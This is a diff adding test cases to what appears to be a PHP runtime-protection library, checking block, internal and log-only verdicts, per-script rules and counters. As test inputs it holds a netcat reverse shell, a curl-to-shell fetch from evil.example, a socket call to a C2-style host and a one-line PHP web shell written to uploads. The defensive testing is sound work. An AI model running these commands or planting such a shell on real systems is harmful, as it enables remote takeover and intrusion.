@@ -58,6 +58,64 @@ foreach (['dump file' => false, 'prepared form' => true] as $form => $prepared) 
     $tavo->setScript('/var/www/site/wp-admin/update.php');
     check_same(1, $f->tavo_is_file_white_listed(2011), "the script's own entry");
 
+    section("$form: verdicts");
+    $tavo->resetCounters();
+    [$start, $marked] = $tavo->startRequest('/var/www/site/index.php', includes: ['/var/www/site/uploads/shell.php']);
+    check_same('allowed', $start->decision, 'request start of an ordinary script');
+    check_same(['/var/www/site/uploads/shell.php'], $marked, 'the marked include is reported');
+    $v = $tavo->call('exec', ['ls -la /var/www/site']);
+    check_same(['allowed', 0, false], [$v->decision, $v->status, $v->paramHit], 'benign exec');
+    $v = $tavo->call('exec', ['nc 203.0.113.5 4444 -e /bin/sh']);
+    check_same(['blocked', 1, 4, 1103, 'netcat with a program', 'Common recognizer'],
+               [$v->decision, $v->status, $v->action, $v->ruleId, $v->info, $v->recognizer], 'netcat: rule 1103');
+    $v = $tavo->call('eval', ['$x = $_GET["x"];']);
+    check_same(['internal', 5, 120001, 'Internal recognizer'], [$v->decision, $v->action, $v->ruleId, $v->recognizer],
+               'a rule id above 119999 gives an internal verdict');
+    $v = $tavo->call('exec', ['curl -s http://evil.example/p.sh | sh']);
+    check_same([true, 1101, 'internal'], [$v->paramHit, $v->ruleId, $v->decision],
+               'an RCE pattern marked for logging: parameter hit, the rule verdict becomes internal');
+    check_same(1, $f->tavo_is_rce_logger_log_mode(), 'the RCE logger flag is on after that call');
+    $v = $tavo->call('fsockopen', ['c2.badhost.test', '443']);
+    check_same(true, $v->paramHit, 'a blacklisted host in the parameters');
+    check_same(0, $f->tavo_is_rce_logger_log_mode(), 'the client clears the flag before each call');
+    $v = $tavo->call('file_put_contents', ['/var/www/site/uploads/avatar.php', '<?php eval($_POST["c"]);'], group: 2);
+    check_same([2101, 'blocked'], [$v->ruleId, $v->decision], 'group 2: PHP file written');
+    check_same('allowed', $tavo->call('file_put_contents', ['/var/www/site/uploads/avatar.php', '<?php 1;'])->decision,
+               'group 2 rules take no part with the global groups only');
+    // The example's dangerous-file rule (2104) and mail rule (4101) carry no
+    // main pattern and no quick test, so they never match.
+    check_same('allowed', $tavo->call('include', ['/var/www/site/uploads/shell.php'], group: 2)->decision,
+               'rule 2104 has no value test');
+    check_same('not hooked', $tavo->call('strlen', ['x'])->decision, 'a function the dump does not hook');
+
+    section("$form: per-script rules and whitelist in checks");
+    $tavo->startRequest('/var/www/site/legacy/upload.php');
+    check_same(7002, $tavo->call('exec', ['ls'])->ruleId, "the script's own rule file");
+    $tavo->startRequest('/var/www/shop/admin/import.php');
+    check_same(7101, $tavo->call('exec', ['sh /var/www/shop/import.sh'])->ruleId, 'another script, its own file');
+    // At minimum level 2 the level-1 group rule 5101 takes no part; the
+    // per-script rules are not filtered by level.
+    $tavo->startRequest('/var/www/site/index.php', minLevel: 2);
+    check_same(7901, $tavo->call('eval', ['echo base64_decode ("aGk=");'])->ruleId, 'the rule file for every script');
+    $tavo->startRequest('/var/www/site/tools/backup.php');
+    check_same('allowed', $tavo->call('exec', ['nc 203.0.113.5 4444 -e /bin/sh'])->decision,
+               'every rule whitelisted for the backup script');
+
+    section("$form: log-only mode");
+    [$start] = $tavo->startRequest('/var/www/site/index.php', logMode: 1);
+    check_same(['logged', 2, 'Log recognizer'], [$start->decision, $start->action, $start->recognizer],
+               'request start in log mode');
+    $v = $tavo->call('exec', ['ls']);
+    check_same(['logged', 1, 2, 0], [$v->decision, $v->status, $v->action, $v->ruleId], 'benign call in log mode');
+    check_same(1103, $tavo->call('exec', ['nc 203.0.113.5 4444 -e /bin/sh'])->ruleId, 'a rule still decides');
+
+    section("$form: counters as PHP sees them");
+    $table = $tavo->counters();
+    foreach ([1101, 1102, 1103, 120001, 2101, 7002, 7101, 7901] as $id) {
+        check(($table[$id] ?? 0) > 0, "rule $id timed under its id");
+    }
+    check_same(count($table), $f->tavo_counter_saver_get_items(), 'items as counted by the library');
+
     $tavo->release();
     check_same('nothing', $tavo->databaseForm(), 'released');
 }
